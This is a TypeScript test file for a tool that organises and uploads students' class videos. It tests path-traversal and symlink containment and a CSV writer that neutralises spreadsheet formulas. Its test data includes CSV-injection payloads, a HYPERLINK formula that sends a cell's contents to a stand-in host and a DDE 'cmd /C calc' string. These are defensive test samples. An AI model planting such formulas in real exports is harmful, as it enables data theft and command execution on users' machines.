import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterEach, describe, expect, it, vi } from 'vitest';
import type { ClassManifest, Take } from '../common/types';
import { DAY_MS } from './common/expiry';
import { classValidityDays } from './link-commands';
import { parse } from 'csv-parse/sync';
import { csvCell, resultsCsv } from './results-csv';
import { prepareFiles, resolveTakeFile, studentJobs } from './take-files';
import { assignedTake } from '../../test/helpers/records';

const dirs: string[] = [];
afterEach(() => {
  for (const d of dirs.splice(0)) fs.rmSync(d, { recursive: true, force: true });
});
function tmp(): string {
  const d = fs.mkdtempSync(path.join(os.tmpdir(), 'kelvane-takes-'));
  dirs.push(d);
  return d;
}
function touch(root: string, rel: string) {
  fs.mkdirSync(path.dirname(path.join(root, rel)), { recursive: true });
  fs.writeFileSync(path.join(root, rel), rel);
}
const take = (id: number, assignedTo: string[], fields: Partial<Take> = {}): Take =>
  assignedTake(id, assignedTo, { date: '2026-07-08T10:00:00.000Z', ...fields });
const T = '{carpeta}_{fecha}_{n}';

describe('resolveTakeFile', () => {
  it('finds the numbered file, then storedAt, then searches the student folders', () => {
    const root = tmp();
    touch(root, '1.mp4');
    expect(resolveTakeFile(root, take(1, ['Ana']), T)).toBe(path.join(root, '1.mp4'));
    touch(root, 'categorias/A/Ana/x.mp4');
    expect(resolveTakeFile(root, take(2, ['Ana'], { storedAt: 'categorias/A/Ana/x.mp4' }), T)).toBe(path.join(root, 'categorias/A/Ana/x.mp4'));
    // The category changed since organizing: the search finds the second student's copy.
    touch(root, 'categorias/Nueva/AnaLuz/ana-luz_2026-07-08_03.mp4');
    const t3 = take(3, ['Beto', 'Ana/Luz'], { storedAt: 'categorias/Vieja/Beto/beto_2026-07-08_03.mp4' });
    expect(resolveTakeFile(root, t3, T)).toBe(path.join(root, 'categorias/Nueva/AnaLuz/ana-luz_2026-07-08_03.mp4'));
    expect(resolveTakeFile(root, take(4, ['Ana']), T)).toBeNull();
  });

  it.each([
    ['a linked file outside', (root: string, outer: string) => fs.symlinkSync(path.join(outer, 'secreto.mp4'), path.join(root, '1.mp4')), null],
    [
      'a file in a linked folder outside',
      (root: string, outer: string) => {
        fs.mkdirSync(path.join(root, 'categorias', 'A'), { recursive: true });
        fs.symlinkSync(outer, path.join(root, 'categorias', 'A', 'Ana'));
      },
      null,
    ],
    ['a dangling link', (root: string) => fs.symlinkSync('/no/existe.mp4', path.join(root, '1.mp4')), null],
    [
      'a link to a file inside',
      (root: string) => {
        touch(root, 'otra/real.mp4');
        fs.symlinkSync(path.join(root, 'otra', 'real.mp4'), path.join(root, '1.mp4'));
      },
      'otra/real.mp4',
    ],
  ] as const)('follows links: %s', (_what, prepare, expected) => {
    const outer = tmp();
    touch(outer, 'secreto.mp4');
    fs.copyFileSync(path.join(outer, 'secreto.mp4'), path.join(outer, 'ana_2026-07-08_01.mp4'));
    const root = tmp();
    prepare(root, outer);
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => {});
    const t1 = take(1, ['Ana'], { storedAt: 'categorias/A/Ana/ana_2026-07-08_01.mp4' });
    const found = resolveTakeFile(root, t1, T);
    expect(found).toBe(expected === null ? null : fs.realpathSync(path.join(root, expected)));
    if (expected === null && warn.mock.calls.length > 0) expect(String(warn.mock.calls[0][0])).toContain('archivo fuera de la clase');
    warn.mockRestore();
    // A student's job never lists a file outside the class.
    const jobs = studentJobs(root, { rootPath: root, students: ['Ana'], createdAt: '', takes: [t1] }, T);
    expect(jobs[0].files.map((f) => f.path)).toEqual(found ? [found] : []);
  });

  it('never answers a file outside the class folder', () => {
    const outer = tmp();
    const root = path.join(outer, 'clase');
    fs.mkdirSync(root);
    touch(outer, 'secreto.mp4');
    expect(resolveTakeFile(root, take(1, ['Ana'], { fileName: '../secreto.mp4' }), T)).toBeNull();
    expect(resolveTakeFile(root, take(1, ['Ana'], { storedAt: '../secreto.mp4' }), T)).toBeNull();
    expect(resolveTakeFile(root, take(1, ['Ana'], { storedAt: path.join(outer, 'secreto.mp4') }), T)).toBeNull();
  });
});

describe('studentJobs', () => {
  it('lists students in class order with their found files and missing takes', () => {
    const root = tmp();
    touch(root, '1.mp4');
    touch(root, '3.mp4');
    const m: ClassManifest = {
      rootPath: root,
      students: ['Beto', 'Ana', 'Sin tomas'],
      createdAt: '',
      takes: [
        take(1, ['Ana', 'Beto']),
        take(2, ['Ana']),
        take(3, [], { discarded: true }),
        take(4, ['Beto'], { kind: 'analisis', fileName: 'analisis-4.mp4' }),
      ],
    };
    touch(root, 'analisis-4.mp4');
    expect(studentJobs(root, m, T)).toEqual([
      {
        name: 'Beto',
        files: [
          { path: path.join(root, '1.mp4'), name: 'beto_2026-07-08_01.mp4' },
          { path: path.join(root, 'analisis-4.mp4'), name: 'analisis_beto_2026-07-08_04.mp4' },
        ],
        missing: 0,
      },
      { name: 'Ana', files: [{ path: path.join(root, '1.mp4'), name: 'ana_2026-07-08_01.mp4' }], missing: 1 },
    ]);
  });
});

describe('prepareFiles', () => {
  it('converts only what the player cannot play, reporting the mean percentage', async () => {
    const reports: number[] = [];
    const calls: string[] = [];
    const items = [
      { path: '/c/1.MOV', name: 'a_01.MOV' },
      { path: '/c/2.mts', name: 'a_02.mts' },
      { path: '/c/3', name: 'a_03' },
      { path: '/c/4.avi', name: 'a_04.avi' },
    ];
    const out = await prepareFiles(
      items,
      async (src, onProgress) => {
        calls.push(src);
        onProgress(50);
        if (src === '/c/4.avi') return src; // could not be converted
        return `/cache/${path.basename(src)}.mp4`;
      },
      (p) => reports.push(p),
    );
    expect(calls).toEqual(['/c/2.mts', '/c/3', '/c/4.avi']);
    expect(reports).toEqual([0, 17, 33, 50, 67, 83, 100]);
    expect(out).toEqual([items[0], { path: '/cache/2.mts.mp4', name: 'a_02.mp4' }, { path: '/cache/3.mp4', name: 'a_03.mp4' }, items[3]]);
  });

  it('leaves playable files alone without any report', async () => {
    const reports: number[] = [];
    const items = [{ path: '/c/1.mp4', name: 'x.mp4' }];
    expect(
      await prepareFiles(
        items,
        async () => 'no',
        (p) => reports.push(p),
      ),
    ).toBe(items);
    expect(reports).toEqual([]);
  });
});

describe('results file', () => {
  it.each([
    ['Ana', 'Ana'],
    ['Pérez, Ana', '"Pérez, Ana"'],
    ['Ana "la rápida"', '"Ana ""la rápida"""'],
    ['dos\nlíneas', '"dos\nlíneas"'],
    ['cr\r', '"cr\r"'],
    [3, '3'],
    ['Ana-María', 'Ana-María'],
    ['Ana @ club', 'Ana @ club'],
  ])('csvCell(%j) = %j', (value, expected) => {
    expect(csvCell(value)).toBe(expected);
  });

  const formulas = ['=HYPERLINK("http://malo.example/?x="&A1,"Ver")', "+cmd|' /C calc'!A0", '-2+3', '@SUM(1+1)', '\t=1+1', '\r=1+1', '=1+1,2'];

  it.each(formulas)('a name that a spreadsheet would run, %j, gets an apostrophe inside the quotes', (name) => {
    expect(csvCell(name)).toBe(`"'${name.replace(/"/g, '""')}"`);
  });

  it('reads back through a real CSV reader: formulas are inert text, every other cell byte for byte', () => {
    const done = (link: string) => ({ status: 'done' as const, link, filesUploaded: ['1.mp4'], filesPending: [], lastError: null });
    const names = [...formulas, 'Pérez, Ana', 'Ana "la rápida"', 'dos\nlíneas', 'Beto'];
    const m: ClassManifest = {
      rootPath: '',
      students: names,
      createdAt: '',
      takes: [],
      upload: { status: 'done', students: Object.fromEntries(names.map((n, i) => [n, done(`http://s/d/${i}`)])) },
    };
    const rows = parse(resultsCsv(m), { relax_quotes: false }) as string[][];
    expect(rows[0]).toEqual(['carpeta', 'link', 'cantidad_tomas']);
    expect(rows.slice(1).map((r) => r[0])).toEqual(names.map((n) => (/^[=+\-@\t\r]/.test(n) ? `'${n}` : n)));
    expect(rows.slice(1).map((r) => r[1])).toEqual(names.map((_, i) => `http://s/d/${i}`));
    // No cell the reader hands a spreadsheet begins with a formula character.
    for (const row of rows) for (const cell of row) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
  });

  it('lists done students with a link in class order, rows joined by CR LF', () => {
    const done = (link: string | null, n: number) => ({
      status: 'done' as const,
      link,
      filesUploaded: Array.from({ length: n }, (_, i) => `${i}.mp4`),
      filesPending: [],
      lastError: null,
    });
    const m: ClassManifest = {
      rootPath: '',
      students: ['Beto', 'Pérez, Ana', 'Caro', 'Dani'],
      createdAt: '',
      takes: [],
      upload: {
        status: 'done',
        students: {
          'Pérez, Ana': done('http://s/d/a', 2),
          Beto: done('http://s/d/b', 1),
          Caro: { status: 'error', link: 'http://s/d/c', filesUploaded: [], filesPending: [], lastError: 'x' },
          Dani: done(null, 1),
        },
      },
    };
    expect(resultsCsv(m)).toBe('carpeta,link,cantidad_tomas\r\nBeto,http://s/d/b,1\r\n"Pérez, Ana",http://s/d/a,2');
  });
});

describe('classValidityDays', () => {
  const now = Date.parse('2026-07-10T12:00:00.000Z');
  const rec = (linkedAt: string | undefined, expiryDays: number | undefined) => ({
    status: 'done' as const,
    link: 'l',
    filesUploaded: [],
    filesPending: [],
    lastError: null,
    ...(expiryDays === undefined ? {} : { expiryDays }),
    ...(linkedAt === undefined ? {} : { linkedAt }),
  });
  const manifest = (students: ClassManifest['upload'] extends infer U ? (U extends { students: infer S } ? S : never) : never) =>
    ({ rootPath: '', students: [], createdAt: '', takes: [], upload: { status: 'done', students } }) as ClassManifest;

  it.each([
    ['one 35-day and four 7-day links made now', { a: rec('2026-07-10T12:00:00.000Z', 35), b: rec('2026-07-10T12:00:00.000Z', 7) }, null, 35],
    ['a link made a day and a half ago', { a: rec('2026-07-09T00:00:00.000Z', 7) }, null, 6],
    ['expired links only', { a: rec('2026-06-01T00:00:00.000Z', 7) }, null, 1],
    ['no expiry at all', { a: rec('2026-07-10T12:00:00.000Z', 0) }, null, 7],
    ['the class start for a link without its own', { a: rec(undefined, undefined) }, '2026-07-09T12:00:00.000Z', 6],
  ])('%s', (_label, students, linksAt, days) => {
    expect(classValidityDays(manifest(students), linksAt, now)).toBe(days);
  });
  it('counts whole days rounded up', () => {
    expect(classValidityDays(manifest({ a: rec(new Date(now - DAY_MS / 2).toISOString(), 7) }), null, now)).toBe(7);
  });
});
